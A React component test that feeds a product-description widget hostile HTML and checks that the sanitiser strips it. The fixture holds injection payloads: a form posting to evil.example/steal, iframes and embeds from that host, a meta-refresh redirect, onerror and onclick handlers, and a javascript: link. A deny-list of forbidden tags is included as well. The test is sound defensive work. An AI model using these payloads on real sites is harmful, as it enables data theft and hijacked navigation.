// The product description with everything a hostile description could hold:
// nothing of it may run, submit or navigate, and its one allowed link opens
// outside the app.
import { render, screen, waitFor } from '@testing-library/react';
import userEvent from '@testing-library/user-event';
import { afterEach, beforeEach, expect, it } from 'vitest';
import { watchLinkTaps, type LinkTapWatch } from '../../Wigets/link_tap_watch.test_helper';
import { ShowMoreText } from './ShowMoreText';

/**
 * The entries are joined with nothing between them. The first is 153 characters long and the
 * second 163, so the 300-character cut falls inside the embed tag, and the paragraph and both
 * links appear only once the full text is open.
 */
const hostile = [
  '<form action="https://evil.example/steal"><input name="q" value="x"><button>Send</button><textarea>t</textarea><select><option>o</option></select></form>',
  '<iframe src="https://evil.example/"></iframe><frame src="https://evil.example/"><object data="https://evil.example/o"></object><embed src="https://evil.example/e">',
  '<style>body{display:none}</style><link rel="stylesheet" href="https://evil.example/s.css"><meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">',
  '<img src="x" onerror="window.ran=1"><p onclick="window.ran=2" style="color: red">Soft matte finish</p>',
  '<a href="javascript:window.ran=3">script link</a> <a href="https://shop.example/care">care guide</a>',
].join('');
// the shop may send the description entity-encoded; it is decoded before it is cleaned
const encoded = hostile.replaceAll('&', '&amp;').replaceAll('<', '&lt;').replaceAll('>', '&gt;');

let taps: LinkTapWatch;
beforeEach(() => {
  taps = watchLinkTaps();
});
afterEach(() => taps.stop());

it.each([
  ['as HTML', hostile],
  ['entity-encoded', encoded],
])('a hostile description %s keeps its text and loses everything that could run or leave', async (_, text) => {
  render(<ShowMoreText text={text} />);
  // Without this click the paragraph and links looked up below would still be cut off.
  await userEvent.click(screen.getByRole('button', { name: 'Show more' }));
  const description = screen.getByTestId('description');
  // Emptied here so that the list compared at the end covers the two link clicks alone.
  taps.navigations.length = 0;

  // The inline colour survives although the onclick on the same paragraph must go.
  expect(screen.getByText('Soft matte finish')).toHaveStyle({ color: 'rgb(255, 0, 0)' });
  // The widget's own "Show less" button sits inside this container, hence the exception for
  // type="button".
  const forbidden = 'form, input, button:not([type="button"]), textarea, select, iframe, frame, object, embed, style, link, meta, base, script';
  expect(description.querySelectorAll(forbidden)).toHaveLength(0);
  const handlers = [...description.querySelectorAll('*')].flatMap((el) => el.getAttributeNames()).filter((name) => name.startsWith('on'));
  expect(handlers).toEqual([]);
  expect(screen.getByText('script link')).not.toHaveAttribute('href');

  await userEvent.click(screen.getByText('script link'));
  await userEvent.click(screen.getByText('care guide'));
  await waitFor(() => expect(taps.open).toHaveBeenCalledWith('https://shop.example/care', '_blank'));
  // Once in total means that the click on the script link opened nothing.
  expect(taps.open).toHaveBeenCalledOnce();
  expect(taps.navigations).toEqual([false, false]);
  // The onerror, the onclick and the javascript: address each write window.ran, so its absence
  // rules out all three.
  expect(window).not.toHaveProperty('ran');
});
